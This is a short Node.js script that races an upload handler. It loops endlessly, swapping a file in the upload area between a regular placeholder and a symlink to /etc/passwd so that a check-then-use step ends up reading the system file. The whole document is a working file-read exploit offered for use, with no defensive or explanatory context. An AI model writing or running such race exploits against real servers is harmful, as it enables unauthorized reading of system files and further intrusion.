// Swaps a file of the upload area for a link to /etc/passwd and back, as fast as it can, until killed.
import fs from 'node:fs';
import path from 'node:path';

const [target] = process.argv.slice(2);
const dir = path.dirname(target);
const link = path.join(dir, '.link');
const file = path.join(dir, '.file');
fs.writeFileSync(file, 'PK-regular');
for (;;) {
  fs.rmSync(link, { force: true });
  fs.symlinkSync('/etc/passwd', link);
  fs.renameSync(link, target);
  fs.writeFileSync(file, 'PK-regular');
  fs.renameSync(file, target);
}
